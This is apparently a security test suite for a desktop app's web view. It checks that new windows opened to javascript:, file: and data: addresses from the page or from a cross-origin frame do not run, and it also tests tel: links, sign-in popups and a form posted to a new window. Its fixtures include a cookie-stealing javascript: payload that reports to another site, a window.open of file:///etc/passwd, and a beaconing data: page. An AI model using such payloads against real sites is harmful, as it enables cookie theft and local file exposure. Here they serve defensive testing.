// New windows in the real app: with one window, a new window's address becomes the page's own
// navigation through the app's policy and the shared gate, so a frame of another site cannot run
// script as the site or put a local or inline document in its place, a tel: link with
// target=_blank still opens the dialler, and a sign-in page opened as a new window can close
// itself back to the page that opened it.
import assert from 'node:assert/strict';
import { after, before, test } from 'node:test';
import { startSite } from '../../tools/driver/https_site.mjs';
import { buildApp, click, launchApp, makeHome, siteConfigFor, startDisplay } from '../../tools/driver/linux_app.mjs';
import { registerHandlers } from '../../tools/driver/xdg_handlers.mjs';
import { importFromCode } from '../../tools/driver/code_figures.mjs';

/** @type {{ postedForm: { name: string, path: string, fields: readonly (readonly [string, string])[] }, postedBody: string }} */
const { postedForm, postedBody } = await importFromCode('tests/contracts/new_window_cases.ts');

/** @type {Awaited<ReturnType<typeof startDisplay>>} */
let display;
/** @type {Awaited<ReturnType<typeof startSite>>} */
let site;
/** @type {Awaited<ReturnType<typeof startSite>>} */
let other;
/** @type {Awaited<ReturnType<typeof startSite>>} */
let third;
/** @type {ReturnType<typeof makeHome>} */
let home;
/** @type {ReturnType<typeof registerHandlers>} */
let handlers;
/** @type {ReturnType<typeof launchApp>} */
let app;

/** What the site's form action got: each request's method and body. @type {{ method: string, body: string }[]} */
const posted = [];
const sleep = (/** @type {number} */ ms) => new Promise((resolve) => setTimeout(resolve, ms));
const html = (/** @type {string} */ body) => ({ body: `<!doctype html><meta charset="utf-8"><meta name="viewport" content="width=device-width"><body style="margin:0">${body}</body>` });
const box = 'display:block;height:70px;font:20px sans-serif';

/** What another site's script would do with the site's page, were it to run there: send its cookie home. */
const steal = () => `void(new Image().src='${other.url('/report')}?stolen='+encodeURIComponent(document.cookie)+'&at='+encodeURIComponent(location.href))`;
/** An inline page that reports if it is ever loaded. */
const dataPage = () => `data:text/html,<script>new Image().src='${other.url('/report')}?data=loaded'</script><p>a page that looks like the site</p>`;

/** The new windows each page and frame asks for, one link or button each, filling the box. */
const openers = () => ({
  javascript: `<a id="javascript" target="_blank" href="javascript:${steal()}" style="${box}">javascript</a>`,
  file: `<button id="file" style="${box};width:100%" onclick="window.open('file:///etc/passwd')">file</button>`,
  data: `<a id="data" target="_blank" href="${dataPage().replace(/"/g, '&quot;')}" style="${box}">data</a>`,
});

before(async () => {
  display = await startDisplay();
  site = await startSite();
  // Other sites: other ports, so other origins; the same test certificate, so the view shows them.
  other = await startSite({ certificate: site.certificate });
  third = await startSite({ certificate: site.certificate });
  const frameOf = (/** @type {string} */ name) => html(`${openers()[/** @type {'javascript' | 'file' | 'data'} */ (name)]}`);
  for (const name of ['javascript', 'file', 'data']) other.route(`/frame-${name}`, frameOf(name));
  site.route('/', html('<p>home</p>'));
  site.route('/page', html(`<script>document.cookie = 'secret=site-only; path=/';</script>
${Object.values(openers()).join('')}
<a id="tel" target="_blank" href="tel:+15550177" style="${box}">call in a new window</a>
<a id="web" target="_blank" href="${other.url('/landed')}" style="${box}">another site in a new window</a>`));
  for (const name of ['javascript', 'file', 'data']) {
    site.route(`/framed-${name}`, html(`<script>document.cookie = 'secret=site-only; path=/';</script><iframe id="frame" src="${other.url(`/frame-${name}`)}" style="border:0;width:100%;height:100px"></iframe>`));
  }
  other.route('/landed', html('<p>landed</p>'));
  // A sign-in: the site opens the provider in a new window; a frame of a third site in the
  // provider's page tries to close the top page; the provider goes on to its last page, which
  // closes its window.
  site.route('/signin', html(`<script>window.beforePopup = true;</script>
<button id="signin" style="${box};width:100%" onclick="window.open('${other.url('/provider')}', 'signin', 'width=400,height=500')">Sign in</button>`));
  other.route('/provider', html(`<p>provider</p><iframe src="${third.url('/closer')}"></iframe>
<script>addEventListener('message', (event) => { if (event.data === 'tried') window.frameTried = true; });</script>`));
  third.route('/closer', html(`<script>top.close(); setTimeout(() => parent.postMessage('tried', '*'), 300);</script>`));
  other.route('/provider/done', html(`<p>you may close this window</p><script>setTimeout(() => window.close(), 200);</script>`));
  site.route('/closes', html(`<p>closes</p><script>setTimeout(() => { window.close(); window.closeCalled = true; }, 200);</script>`));
  // A payment page's card check: its form posts to a new window; the server answers the POST alone.
  const fields = postedForm.fields.map(([name, value]) => `<input type="hidden" name="${name}" value="${value.replace(/&/g, '&amp;')}">`).join('');
  site.route('/pay', html(`<form method="post" target="_blank" action="${postedForm.path}">${fields}<button id="pay" style="${box};width:100%">Pay</button></form>`));
  site.route(postedForm.path, async (req, res) => {
    let body = '';
    for await (const chunk of req) body += chunk;
    posted.push({ method: req.method ?? '', body });
    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8', 'cache-control': 'no-store' });
    res.end('<!doctype html><p>checked</p>');
  });
  home = makeHome();
  handlers = registerHandlers(home, ['tel']);
  app = launchApp(await buildApp(siteConfigFor(site)), { display: display.display, home });
  await app.waitFor('load-stop');
});

after(async () => {
  await app?.stop();
  home?.remove();
  await third?.close();
  await other?.close();
  await site?.close();
  display?.close();
});

/** Shows `url` from the page and waits until it has loaded. @param {string} url */
async function show(url) {
  const from = app.events.length;
  await app.eval(`location.href = ${JSON.stringify(url)}; 0`);
  await app.waitFor((e) => e.event === 'load-stop' && e.url === url, { from });
}

/**
 * Clicks the element `selector` with the real pointer; `inFrame` names a frame of the page that
 * holds it (its box is found there by its own script is not possible across origins, so its box
 * fills the frame's top).
 * @param {string} selector @param {string} [inFrame]
 */
async function clickOn(selector, inFrame) {
  const target = inFrame ?? selector;
  const point = /** @type {number[]} */ (await app.eval(`(() => { const b = document.querySelector(${JSON.stringify(target)}).getBoundingClientRect(); return [b.left + b.width / 2, b.top + 30]; })()`));
  click(display.display, Math.round(point[0] ?? 0), Math.round(point[1] ?? 0));
}

/** Waits until the app has seen the click since `from`, and what it may start has had time to happen. @param {number} from */
async function clicked(from) {
  await app.waitFor((e) => e.event === 'user-input', { from });
  await sleep(1500);
}

test('new windows to javascript:, file: and data: from the site\'s page and from a frame of another site: none runs or loads', async () => {
  for (const [name, where] of /** @type {const} */ ([['javascript', 'frame'], ['file', 'page'], ['file', 'frame'], ['data', 'page'], ['data', 'frame']])) {
    const page = where === 'page' ? site.url('/page') : site.url(`/framed-${name}`);
    await show(page);
    const from = app.events.length;
    await clickOn(`#${name}`, where === 'frame' ? '#frame' : undefined);
    await clicked(from);
    const label = `${name}: from the ${where}`;
    assert.equal(await app.uri(), page, `${label}: the site's page stays`);
    assert.equal(app.events.slice(from).filter((e) => e.event === 'load-stop').length, 0, `${label}: nothing else loaded`);
    assert.equal(await app.eval("document.cookie.includes('secret=site-only')"), true, `${label}: the site's page is still the site's`);
  }
  assert.deepEqual(other.reports.map((r) => r.query), [], "the other site got nothing: no script of its ran in the site's page, no inline page loaded");
});

test('a javascript: new window from the site\'s own page runs nowhere either', async () => {
  await show(site.url('/page'));
  const from = app.events.length;
  await clickOn('#javascript');
  await clicked(from);
  assert.equal(await app.uri(), site.url('/page'));
  assert.deepEqual(other.reports.map((r) => r.query), []);
});

test('a tel: link with target=_blank opens the dialler; an https one loads in the view', async () => {
  await show(site.url('/page'));
  const launched = handlers.launches().length;
  await clickOn('#tel');
  const launches = await handlers.waitForLaunches(launched + 1);
  assert.deepEqual(launches.at(-1), { handler: 'tel', args: ['tel:+15550177'] });
  assert.equal(await app.uri(), site.url('/page'), 'the page stays');
  const from = app.events.length;
  await clickOn('#web');
  await app.waitFor((e) => e.event === 'load-stop' && e.url === other.url('/landed'), { from });
});

test('a sign-in page opened as a new window closes itself: the site\'s page is back, in its own history entry', async () => {
  await show(site.url('/signin'));
  const from = app.events.length;
  await clickOn('#signin');
  await app.waitFor((e) => e.event === 'load-stop' && e.url === other.url('/provider'), { from });
  for (let polls = 0; (await app.eval('window.frameTried === true')) !== true; polls++) {
    assert.ok(polls < 100, "the third site's frame tried top.close()");
    await sleep(50);
  }
  await sleep(300);
  assert.equal(await app.uri(), other.url('/provider'), 'a frame of another site cannot close the page');
  // The provider goes on to its last page, in the same flow, which closes the window.
  const done = app.events.length;
  await app.eval(`location.href = ${JSON.stringify(other.url('/provider/done'))}; 0`);
  await app.waitFor((e) => e.event === 'load-stop' && e.url === site.url('/signin'), { from: done });
  assert.equal(await app.uri(), site.url('/signin'));
  // Its own entry: the page as it was (kept), or loaded again as a step back in history, never a new load of the address.
  const how = await app.eval("window.beforePopup === true && !performance.getEntriesByType('navigation').some((n) => n.type === 'navigate' && performance.now() < 3000) ? 'kept' : performance.getEntriesByType('navigation')[0].type");
  assert.ok(how === 'kept' || how === 'back_forward', `the site's page came back as ${how}`);

  // A page not opened as a window is not closed: the engine's own rule.
  await show(site.url('/closes'));
  for (let polls = 0; (await app.eval('window.closeCalled === true')) !== true; polls++) {
    assert.ok(polls < 100, 'the page called close()');
    await sleep(50);
  }
  await sleep(500);
  assert.equal(await app.uri(), site.url('/closes'), 'the page stays');
});

test(postedForm.name, async () => {
  await show(site.url('/pay'));
  const from = app.events.length;
  await clickOn('#pay');
  await app.waitFor((e) => e.event === 'load-stop' && e.url === site.url(postedForm.path), { from });
  assert.deepEqual(posted, [{ method: 'POST', body: postedBody }], 'the server got the form, once');
  assert.equal(await app.uri(), site.url(postedForm.path), "the server's answer is on screen");
});
